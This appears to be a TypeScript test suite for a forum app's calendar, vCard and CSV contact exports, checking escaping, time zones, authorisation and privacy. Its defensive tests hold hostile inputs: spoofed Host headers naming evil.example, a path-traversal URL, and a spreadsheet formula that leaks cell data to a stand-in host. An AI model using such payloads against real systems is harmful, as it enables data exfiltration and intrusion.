import assert from 'node:assert/strict';
import { after, before, describe, it } from 'node:test';
import ICAL from 'ical.js';
import Papa from 'papaparse';
import vCard from 'vcf';
import { nowIso } from '../src/api.ts';
import { FORUM_ID, type TestServer, seedItemId, startServer } from './helpers.ts';

/*
 * The take-home files of a fresh user with known registrations, meetings and bookmarks, each parsed
 * back by a real parser.
 */

const ME = 'u9001';
const OTHER = 'u9002';
/**
 * The name holds a comma, double quotes, a semicolon and a line break, which are the characters
 * that vCard and CSV have to escape or quote. A missed escape shows up as a changed or split value
 * after parsing.
 */
const TRICKY = { first: 'Анна, "Аня"', last: 'Смирнова;\nмл.' };

/**
 * Returns the body as raw text, because most answers here are calendar, vCard or CSV files.
 * Without a token no authorization header is sent at all, which the 401 and subscription tests
 * depend on.
 */
async function get(server: TestServer, url: string, token?: string) {
  const res = await server.app.inject({ method: 'GET', url, headers: token ? { authorization: `Bearer ${token}` } : {} });
  return { status: res.statusCode, text: res.body, type: String(res.headers['content-type'] ?? '') };
}

/**
 * E-mail and phone are filled in on purpose: the contacts test checks that neither appears in the
 * exports, and empty columns would make that check pass for nothing.
 */
async function addUser(server: TestServer, id: string, first: string, last: string, title = '', company = '') {
  const now = nowIso();
  await server.db
    .insertInto('users')
    .values({
      id, forum_id: FORUM_ID, email: `${id}@example.com`, first_name: first, last_name: last, user_name: null, photo_url: null,
      user_title: title, company, phone: '+7 900 000-00-00', user_type: 'participant', is_meetings: 1, is_messaging: 1, is_policy: 1,
      telegram_user_id: null, telegram_username: null, latitude: null, longitude: null, status: 'active', created_at: now, updated_at: now,
    })
    .execute();
}

/**
 * With no extras this makes a live meeting, active and confirmed by the invitee. Override status
 * for a cancelled one or answer for a declined one. The returned id is needed to build the
 * expected UID.
 */
async function addMeeting(server: TestServer, organiser: string, invitee: string, date: string, start: string, end: string, extra: { status?: string; answer?: string; topic?: string } = {}) {
  const now = nowIso();
  const meeting = await server.db
    .insertInto('meetings')
    .values({ forum_id: FORUM_ID, organiser_id: organiser, topic: extra.topic ?? 'Тема', meeting_date: date, meeting_start: start, meeting_end: end, place: 'Переговорная «Ока»', slot_id: null, status: extra.status ?? 'active', created_at: now, updated_at: now })
    .returning('id')
    .executeTakeFirstOrThrow();
  // The invitee row carries the generated meeting id, so the meeting has to be inserted first.
  await server.db.insertInto('meeting_invitees').values({ meeting_id: meeting.id, user_id: invitee, acceptance_status: extra.answer ?? 'confirmed', updated_at: now }).execute();
  return meeting.id;
}

function events(text: string) {
  const calendar = new ICAL.Component(ICAL.parse(text));
  // Register the file's own VTIMEZONE blocks before the events are built, so that their TZID can
  // be resolved to real offsets when a time is turned into an instant.
  for (const zone of calendar.getAllSubcomponents('vtimezone')) ICAL.TimezoneService.register(zone);
  return calendar.getAllSubcomponents('vevent').map((component) => new ICAL.Event(component));
}

// Moscow stays at +3 all year while Berlin changes its offset, so an export with one fixed offset
// cannot pass both runs.
for (const zone of ['Europe/Moscow', 'Europe/Berlin']) {
  describe(`take-home files (forum zone ${zone})`, () => {
    let server: TestServer;
    let token: string;
    let meetingId: number;
    before(async () => {
      server = await startServer({ env: { FORUM_TIMEZONE: zone } });
      await addUser(server, ME, 'Ирина', 'Петрова');
      await addUser(server, OTHER, TRICKY.first, TRICKY.last, 'Директор, «Север»', 'ООО "Ромашка", филиал');
      token = await server.tokenFor(ME);
      const now = nowIso();
      for (const key of ['event-plenary', 'event-workshop']) {
        await server.db.insertInto('activities').values({ item_id: seedItemId(key), user_id: ME, type: 'registration', result: null, created_at: now }).execute();
      }
      // An event on the day summer time starts in Berlin, at an hour after the change.
      await server.db.updateTable('items').set({ date: '2027-03-28', time_start: '10:00', time_end: '11:30' }).where('id', '=', seedItemId('event-workshop')).execute();
      // The caller is the invitee here, so the calendar title has to name the organiser, whose
      // name is the difficult one. The topic adds a semicolon and a comma, which iCalendar text
      // must escape.
      meetingId = await addMeeting(server, OTHER, ME, '2027-03-16', '14:00:00', '14:30:00', { topic: 'Пилот; этап 2, «старт»' });
      // This meeting and the next must stay out of the caller's calendar, one because it is
      // deleted, the other because the caller declined it.
      await addMeeting(server, ME, OTHER, '2027-03-17', '09:00:00', '09:30:00', { status: 'deleted' });
      await addMeeting(server, OTHER, ME, '2027-03-17', '12:00:00', '12:30:00', { answer: 'declined' });
      await server.db.insertInto('user_bookmarks').values({ user_id: ME, target_user_id: OTHER, created_at: now }).execute();
      // u1003 is not created in this setup, so this row leans on the data the server starts with.
      // It brings the caller's contacts to two.
      await server.db.insertInto('user_bookmarks').values({ user_id: ME, target_user_id: 'u1003', created_at: now }).execute();
    });
    after(async () => {
      await server.close();
    });

    it('the calendar holds the registered events and live meetings at the forum-zone hour, one UID each', async () => {
      const res = await get(server, '/api/calendar.ics', token);
      assert.equal(res.status, 200);
      assert.match(res.type, /^text\/calendar/);
      const list = events(res.text);
      const uids = list.map((e) => e.uid);
      // Both lists are sorted because the order inside the file is not part of this check. The
      // exact comparison also proves that the deleted and declined meetings are absent.
      assert.deepEqual(uids.sort(), [`event-${seedItemId('event-plenary')}@${FORUM_ID}`, `event-${seedItemId('event-workshop')}@${FORUM_ID}`, `meeting-${meetingId}@${FORUM_ID}`].sort());
      const workshop = list.find((e) => e.uid.startsWith(`event-${seedItemId('event-workshop')}`))!;
      assert.equal(workshop.startDate.zone?.tzid, zone);
      // 10:00 on 2027-03-28 in the forum's zone, as an instant: Moscow +3, Berlin already +2 that morning.
      const expected = zone === 'Europe/Moscow' ? '2027-03-28T07:00:00.000Z' : '2027-03-28T08:00:00.000Z';
      assert.equal(workshop.startDate.toJSDate().toISOString(), expected);
      // 10:00 to 11:30 is 90 minutes, or 5,400,000 ms. Comparing instants catches an end time
      // written in another zone than the start.
      assert.equal(workshop.endDate.toJSDate().getTime() - workshop.startDate.toJSDate().getTime(), 90 * 60000);
      // A viewer elsewhere sees the same instant on his own clock.
      const tokyo = new Intl.DateTimeFormat('ru-RU', { timeZone: 'Asia/Tokyo', hour: '2-digit', minute: '2-digit' }).format(workshop.startDate.toJSDate());
      // Tokyo is at +9, so 07:00 UTC reads 16:00 there and 08:00 UTC reads 17:00.
      assert.equal(tokyo, zone === 'Europe/Moscow' ? '16:00' : '17:00');
      const meeting = list.find((e) => e.uid.startsWith('meeting-'))!;
      assert.equal(meeting.description, 'Пилот; этап 2, «старт»');
      assert.equal(meeting.location, 'Переговорная «Ока»');
      assert.equal(meeting.summary, `Встреча: ${TRICKY.first} ${TRICKY.last}`);
    });

    it('a second export gives the same UIDs, so an import updates instead of doubling', async () => {
      const first = events((await get(server, '/api/calendar.ics', token)).text).map((e) => e.uid);
      const second = events((await get(server, '/api/calendar.ics', token)).text).map((e) => e.uid);
      // The comparison is order-sensitive, so the events must also come in the same order both
      // times.
      assert.deepEqual(second, first);
      assert.equal(new Set(first).size, first.length);
    });

    it('the subscription address works without the header; a new one ends the old', async () => {
      const link = await server.post('calendar_link', {}, { token });
      assert.equal(link.status, 200);
      // Requests are injected by path, so the host part of the returned address is dropped.
      const path = new URL(link.body.url).pathname;
      assert.match(path, /^\/api\/calendar\/[A-Za-z0-9_-]+\.ics$/);
      const polled = await get(server, path);
      assert.equal(polled.status, 200);
      // No token was sent, yet the same three entries come back: the secret in the path alone
      // selects the user.
      assert.equal(events(polled.text).length, 3);
      const stored = await server.db.selectFrom('calendar_feeds').select('secret_hash').where('user_id', '=', ME).executeTakeFirstOrThrow();
      // If the plain secret were stored, the column's value would be found inside the path.
      assert.ok(!path.includes(stored.secret_hash), 'only the hash is stored');
      const replaced = await server.post('calendar_link', {}, { token });
      assert.equal((await get(server, path)).status, 404);
      assert.equal((await get(server, new URL(replaced.body.url).pathname)).status, 200);
    });

    it('contacts come back unchanged from vCard and CSV, without e-mail or phone', async () => {
      const vcf = await get(server, '/api/contacts.vcf', token);
      assert.equal(vcf.status, 200);
      assert.match(vcf.type, /^text\/vcard/);
      const cards = vCard.parse(vcf.text);
      assert.equal(cards.length, 2);
      // The formatted name is unescaped before matching, since its first name already contains a
      // comma.
      const tricky = cards.find((c) => unescapeVcard(String(c.get('fn').valueOf())).startsWith(TRICKY.first))!;
      assert.equal(String(tricky.get('version').valueOf()), '4.0');
      assert.equal(unescapeVcard(String(tricky.get('fn').valueOf())), `${TRICKY.first} ${TRICKY.last}`);
      assert.equal(unescapeVcard(String(tricky.get('org').valueOf())), 'ООО "Ромашка", филиал');
      assert.equal(unescapeVcard(String(tricky.get('title').valueOf())), 'Директор, «Север»');
      // This searches the raw file, not the parsed cards, so a property the parser passed over
      // would still be found.
      assert.doesNotMatch(vcf.text, /EMAIL|TEL|@example\.com/);

      const csv = await get(server, '/api/contacts.csv', token);
      assert.equal(csv.status, 200);
      assert.ok(csv.text.startsWith('\uFEFF'), 'byte-order mark');
      // The byte-order mark is a single UTF-16 unit, so slice(1) leaves the text starting at the
      // header row.
      const parsed = Papa.parse<string[]>(csv.text.slice(1), { skipEmptyLines: true });
      assert.deepEqual(parsed.errors, []);
      assert.deepEqual(parsed.data[0], ['Фамилия', 'Имя', 'Должность', 'Компания']);
      // The last name contains a line break, so the row survives in one piece only if the field
      // was quoted.
      assert.deepEqual(parsed.data.slice(1).find((row) => row[1] === TRICKY.first), [TRICKY.last, TRICKY.first, 'Директор, «Север»', 'ООО "Ромашка", филиал']);
      // One header row plus two bookmarked contacts makes three.
      assert.equal(parsed.data.length, 3);
      assert.doesNotMatch(csv.text, /@example\.com|\+7/);
    });

    it('files are the caller’s own: 401 without the header, 404 for an unknown secret', async () => {
      for (const url of ['/api/calendar.ics', '/api/contacts.vcf', '/api/contacts.csv']) {
        const res = await get(server, url);
        assert.equal(res.status, 401, url);
        assert.equal(JSON.parse(res.text).success, false);
      }
      assert.equal((await get(server, '/api/calendar/AAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAA.ics')).status, 404);
      // The encoded slashes must not lead to another path or to a server error; the answer is the
      // same 404 as for an unknown secret.
      assert.equal((await get(server, '/api/calendar/..%2F..%2Fetc.ics')).status, 404);
      const otherToken = await server.tokenFor(OTHER);
      const theirs = events((await get(server, '/api/calendar.ics', otherToken)).text).map((e) => e.uid);
      // The other user organised the live meeting and the declined one (still live for him), not the cancelled one.
      assert.equal(theirs.length, 2);
      assert.equal((await server.post('calendar_link', {})).status, 401);
    });
  });
}

/** vcf hands back values with their escapes; undo them as an address book would. */
function unescapeVcard(text: string): string {
  // A backslash followed by n or N becomes a line break, and an escaped comma, semicolon or
  // backslash loses its leading backslash, so "a\, b" becomes "a, b".
  return text.replace(/\\n/gi, '\n').replace(/\\([,;\\])/g, '$1');
}

describe('the calendar subscription address', () => {
  const hostile = { host: 'evil.example', 'x-forwarded-host': 'evil.example', 'x-forwarded-proto': 'gopher' };

  const cases: { name: string; env: Record<string, string>; expected: (port: number) => string }[] = [
    { name: 'without PUBLIC_URL: the configured host and the port listened on', env: {}, expected: (port) => `http://127.0.0.1:${port}/api/calendar/` },
    { name: 'with PUBLIC_URL', env: { PUBLIC_URL: 'https://forum.example.org/' }, expected: () => 'https://forum.example.org/api/calendar/' },
    { name: 'with PUBLIC_URL under a path, behind a trusted proxy', env: { PUBLIC_URL: 'https://example.org/forum', TRUST_PROXY: '1' }, expected: () => 'https://example.org/forum/api/calendar/' },
  ];
  for (const c of cases) {
    it(`is built ${c.name}, whatever Host the request names`, async () => {
      const server = await startServer({ env: c.env });
      try {
        await server.app.listen({ port: 0, host: '127.0.0.1' });
        const port = (server.app.server.address() as { port: number }).port;
        const token = await server.tokenFor('u1003');
        const res = await fetch(`http://127.0.0.1:${port}/api/calendar_link`, {
          method: 'POST',
          headers: { ...hostile, 'content-type': 'application/json', authorization: `Bearer ${token}` },
          body: '{}',
        });
        const { url } = (await res.json()) as { url: string };
        assert.ok(url.startsWith(c.expected(port)), url);
        assert.doesNotMatch(url, /evil|gopher/);
      } finally {
        await server.close();
      }
    });
  }

  it('outlives sign-out; a new link and blocking the user end it', async () => {
    const server = await startServer();
    try {
      const poll = async (url: string) => (await get(server, new URL(url).pathname)).status;
      const token = await server.tokenFor('u1003');
      const first = (await server.post('calendar_link', {}, { token })).body.url as string;
      assert.equal((await server.post('sign_out', {}, { token })).status, 200);
      assert.equal(await poll(first), 200, 'a calendar program has no session to lose');
      const again = await server.tokenFor('u1003');
      const second = (await server.post('calendar_link', {}, { token: again })).body.url as string;
      assert.deepEqual([await poll(first), await poll(second)], [404, 200]);
      await server.db.updateTable('users').set({ status: 'blocked' }).where('id', '=', 'u1003').execute();
      assert.equal(await poll(second), 404);
    } finally {
      await server.close();
    }
  });
});

describe('the contacts CSV', () => {
  // Cells that a spreadsheet would run, and neighbours that it would not.
  const NAMES: [stored: string, shown: string][] = [
    ['=HYPERLINK("http://x.example/?leak="&A1,"click")', `'=HYPERLINK("http://x.example/?leak="&A1,"click")`],
    ['+79001234567', `'+79001234567`],
    ['-2+3', `'-2+3`],
    ['@SUM(A1:A9)', `'@SUM(A1:A9)`],
    ['\t=1+1', `'\t=1+1`],
    ['\r=1+1', `'\r=1+1`],
    ['Анна-Мария', 'Анна-Мария'],
    ["О'Нил", "О'Нил"],
  ];

  it('neutralises every cell that a spreadsheet would take for a formula', async () => {
    const server = await startServer();
    try {
      await addUser(server, ME, 'Ирина', 'Петрова');
      const now = nowIso();
      for (const [i, [name]] of NAMES.entries()) {
        const id = `u95${String(i).padStart(2, '0')}`;
        await addUser(server, id, name, `Фамилия${i}`, name, name);
        await server.db.insertInto('user_bookmarks').values({ user_id: ME, target_user_id: id, created_at: now }).execute();
      }
      const csv = await get(server, '/api/contacts.csv', await server.tokenFor(ME));
      const rows = Papa.parse<string[]>(csv.text.slice(1), { skipEmptyLines: true }).data.slice(1);
      for (const [i, [, shown]] of NAMES.entries()) {
        assert.deepEqual(rows.find((row) => row[0] === `Фамилия${i}`), [`Фамилия${i}`, shown, shown, shown]);
      }
    } finally {
      await server.close();
    }
  });
});
